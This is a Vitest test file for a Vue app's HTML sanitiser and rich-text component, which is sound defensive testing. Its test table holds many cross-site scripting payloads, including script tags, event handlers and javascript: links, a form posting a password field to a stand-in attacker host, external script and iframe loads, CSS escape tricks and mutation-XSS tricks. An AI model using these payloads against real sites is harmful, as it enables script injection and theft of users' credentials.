/*
 * Runs the HTML sanitiser on markup that could execute, fetch or navigate, and on ordinary
 * formatting it has to leave alone. The sanitised HTML is mostly parsed back into elements and
 * judged as DOM, so quoting and other differences in spelling don't matter. For the hostile
 * samples a scanner lists each offending tag or attribute, and an empty list is a pass. The last
 * groups call the style filter directly and check the component that draws the result.
 */
import '../../../tests/support/dom-fixes'
import { mount } from '@vue/test-utils'
import { createApp, defineComponent, h } from 'vue'
import { describe, expect, it } from 'vitest'
import RichText from './RichText.vue'
import { registerContentComponents } from './register-content'
import { safeStyle, sanitizeHtml } from './sanitize'

/** Parses sanitised HTML the way v-html would place it. */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

/**
 * Written out apart from the sanitiser's own allow-list, so that a tag added there by mistake
 * still fails here.
 */
const RUNNABLE_TAGS = 'script, iframe, frame, object, embed, form, input, button, textarea, select, meta, link, base, style, svg, math, template, noscript, audio, video, source, frameset, applet'

/** Everything in the fragment that could run, fetch or navigate without the user's tap on a plain link. */
function runnableParts(html: string): string[] {
  // Findings are collected as strings so that a failed expectation names the culprit, such as
  // "a[href=javascript:alert(1)]".
  const found: string[] = []
  // The query doesn't descend into a template's content, which is why the template tag itself
  // counts as a finding.
  for (const element of parse(html).querySelectorAll('*')) {
    const tag = element.tagName.toLowerCase()
    if (element.matches(RUNNABLE_TAGS)) found.push(`<${tag}>`)
    for (const { name, value } of Array.from(element.attributes)) {
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      if (['href', 'src', 'action', 'formaction', 'xlink:href', 'srcset', 'background', 'poster', 'data'].includes(name)) {
        // An address passes if it starts with http:, https: or a slash, or has no colon at all:
        // "x.png" passes, "javascript:alert(1)" matches none of the three and is reported.
        if (!/^(https?:|\/|[^:]*$)/i.test(value.trim())) found.push(`${tag}[${name}=${value}]`)
      }
      // Any backslash is reported, because a CSS escape can spell a word without its letters: "\75
      // rl(" reads as "url(" to a browser.
      if (name === 'style' && /url\s*\(|expression|script|behavior|binding|@import|\\/i.test(value)) found.push(`${tag}[style=${value}]`)
      if (name === 'http-equiv') found.push(`${tag}[http-equiv]`)
    }
  }
  return found
}

describe('the sanitiser against hostile back-end HTML', () => {
  // Each row is a title and its input. An empty result passes too, so these rows don't show that
  // harmless text survives; the test after them does.
  it.each([
    ['a script element', '<p>公告</p><script>alert(1)</script>'],
    ['a script in upper case', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>'],
    ['an event attribute', '<img src="x.png" onerror="alert(1)">'],
    ['an event attribute on a paragraph', '<p onclick="alert(1)" onmouseover=alert(2)>点我</p>'],
    ['a script link', '<a href="javascript:alert(1)">查看</a>'],
    ['a script link with entities', '<a href="jav&#x09;ascript:alert(1)">查看</a>'],
    ['a script link with blanks and case', '<a href="  JaVaScRiPt:alert(1)">查看</a>'],
    ['a vbscript link', '<a href="vbscript:msgbox(1)">查看</a>'],
    ['an svg with onload', '<svg onload="alert(1)"><circle r="4"/></svg>'],
    ['an svg picture with a script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)">x</a></svg>'],
    ['math with a script link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
    ['a style element', '<style>body{background:url(javascript:alert(1))}</style><p>正文</p>'],
    ['a style expression', '<p style="width: expression(alert(1)); color: red">正文</p>'],
    ['a style address', '<div style="background-image: url(https://tracker.example/p.gif)">正文</div>'],
    ['a style escape', '<div style="background: \\75 rl(javascript:alert(1))">正文</div>'],
    ['a style binding', '<div style="-moz-binding: url(x.xml#xss); behavior: url(x.htc)">正文</div>'],
    ['a style import', '<div style="color: red; @import \'x.css\'">正文</div>'],
    ['an iframe', '<iframe src="https://evil.example"></iframe><p>正文</p>'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['a form', '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:alert(1)">提交</button></form>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['a base element', '<base href="https://evil.example/"><a href="/x">x</a>'],
    ['a data picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['an object', '<object data="data:text/html,<script>alert(1)</script>"></object>'],
    ['an embed', '<embed src="javascript:alert(1)">'],
    ['a link element', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    ['a template', '<template><script>alert(1)</script></template>'],
    ['a broken tag trick', '<<script>alert(1)//<</script>'],
    ['a comment trick', '<!--<img src="--><img src=x onerror=alert(1)//">'],
    ['a noscript trick', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['a picture set', '<img srcset="javascript:alert(1) 1x" src="ok.png">'],
    ['a table background', '<table background="javascript:alert(1)"><tr><td>1</td></tr></table>'],
    ['a video poster', '<video poster="javascript:alert(1)"><source src="x.mp4"></video>'],
  ])('%s: nothing that can run survives', (_case, dirty) => {
    expect(runnableParts(sanitizeHtml(dirty))).toEqual([])
  })

  it('keeps the text around what it removes', () => {
    // A script goes together with its content, while a form or input loses only its tags: "公告"
    // stays, alert(1) disappears, and "请" and "填写" join up.
    expect(parse(sanitizeHtml('<p>公告</p><script>alert(1)</script><form>请<input>填写</form>')).textContent).toBe('公告请填写')
  })

  it('gives nothing for what is not a text', () => {
    // NaN is a number but not a finite one, so it gives an empty text instead of "NaN". The array
    // isn't joined into its HTML either.
    expect([undefined, null, {}, ['<b>x</b>'], Number.NaN].map(sanitizeHtml)).toEqual(['', '', '', '', ''])
    expect(sanitizeHtml(1234.5)).toBe('1234.5')
  })
})

describe('the sanitiser with ordinary formatting', () => {
  it.each([
    ['paragraphs and line breaks', '<p>第一段</p><p>第二段<br>换行</p>'],
    ['emphasis', '<p><strong>重要</strong><b>粗</b><em>斜</em><i>体</i><u>下划线</u><s>删除</s><sub>1</sub><sup>2</sup></p>'],
    ['headings', '<h1>一</h1><h3>三</h3><h6>六</h6>'],
    ['lists', '<ul><li>甲</li></ul><ol start="3"><li>乙</li></ol>'],
    ['a table', '<table border="1"><thead><tr><th colspan="2">表头</th></tr></thead><tbody><tr><td>1</td><td rowspan="2">2</td></tr></tbody></table>'],
    ['a relative picture', '<img src="/upload/a.png" alt="图" width="300">'],
    ['a picture by its address', '<img src="https://img.lanchuan.example/a.png" alt="图">'],
    ['a rich-text amount', "<p class='vHtml'>1.23<span class='ccc'>亿</span></p>"],
  ])('%s stay as they are', (_case, html) => {
    // The expected side is parsed as well, so the single quotes of the last sample serialise the
    // same way on both sides.
    expect(parse(sanitizeHtml(html)).innerHTML).toBe(parse(html).innerHTML)
  })

  it('keeps the formatting part of a style and drops the rest', () => {
    const out = parse(sanitizeHtml('<p style="color: #fa4530; text-align: center; position: fixed; background: url(x.png); font-size:14px">正文</p>'))
    // The declarations are rebuilt as "name: value" in their old order, hence the blank in
    // "font-size: 14px". Of the backgrounds only background-color is on the list, so the shorthand
    // would go even without its url().
    expect(out.querySelector('p')?.getAttribute('style')).toBe('color: #fa4530; text-align: center; font-size: 14px')
  })

  it('opens web links in a new window without handing over the app', () => {
    const link = parse(sanitizeHtml('<a href=" https://www.lanchuan.example/a " target="_self" rel="opener">官网</a>')).querySelector('a')
    // The blanks around the address are trimmed, and the target and rel of the input are
    // overwritten, not merely filled in when absent.
    expect([link?.getAttribute('href'), link?.getAttribute('target'), link?.getAttribute('rel')]).toEqual([
      'https://www.lanchuan.example/a',
      '_blank',
      'noopener noreferrer',
    ])
  })

  it.each([
    ['a relative link', '/pages/x'],
    ['a mail link', 'mailto:a@b.example'],
    ['a phone link', 'tel:95555'],
    ['a script link', 'javascript:alert(1)'],
  ])('keeps the text but not the address of %s', (_case, href) => {
    // The input carries a target so that its removal is really exercised. "/pages/x" fails the
    // link check for having no scheme, "tel:95555" for having one other than http or https.
    const link = parse(sanitizeHtml(`<a href="${href}" target="_blank">文字</a>`)).querySelector('a')
    expect(link?.textContent).toBe('文字')
    expect([link?.hasAttribute('href'), link?.hasAttribute('target'), link?.hasAttribute('rel')]).toEqual([false, false, false])
  })

  it('drops data attributes and ids, which the page could be steered by', () => {
    const out = parse(sanitizeHtml('<p id="app" data-action="quit" name="x">正文</p>')).querySelector('p')
    // No attribute at all may remain: id and name aren't on the allow-list, and data attributes,
    // which DOMPurify lets through by default, are switched off in the configuration.
    expect(out?.getAttributeNames()).toEqual([])
  })
})

describe('inline styles', () => {
  it.each([
    ['color: red', 'color: red'],
    ['COLOR : Red ;', 'color: Red'],
    ['position: fixed; z-index: 9999; top: 0', ''],
    ['background: url(a.png)', ''],
    ['color: red; width: calc(1px /* x */)', 'color: red'],
    ['font-family: "Microsoft YaHei", sans-serif', 'font-family: "Microsoft YaHei", sans-serif'],
  ])('%j becomes %j', (style, expected) => {
    // Property names are lowercased but values keep their case, so "Red" stays. The empty piece
    // after a closing semicolon has no colon and is skipped. The calc() width is refused for the
    // comment inside it.
    expect(safeStyle(style)).toBe(expected)
  })
})

describe('the rich-text component', () => {
  it('draws only the sanitised markup', () => {
    const wrapper = mount(RichText, { props: { nodes: '<p onclick="alert(1)">公告<script>alert(2)</script></p><img src="x.png" onerror="alert(3)">' } })
    expect(wrapper.html()).not.toMatch(/onclick|onerror|script/)
    expect(wrapper.find('p').text()).toBe('公告')
    // Only the handler is taken from the picture; its relative address has no scheme and stays.
    expect(wrapper.find('img').attributes('src')).toBe('x.png')
  })

  it('draws a changed text again', async () => {
    const wrapper = mount(RichText, { props: { nodes: '<p>一</p>' } })
    // Awaiting setProps lets Vue update the DOM before the text is read.
    await wrapper.setProps({ nodes: '<p>二</p>' })
    expect(wrapper.text()).toBe('二')
  })

  it('is registered as "rich-text"', () => {
    // The app is never mounted; registering only fills its component registry, which app.component
    // with a single argument reads back.
    const app = createApp(defineComponent({ render: () => h('div') }))
    registerContentComponents(app)
    // Registered as a lazily loaded wrapper of the component.
    expect(app.component('rich-text')).toMatchObject({ name: 'AsyncComponentWrapper' })
  })
})
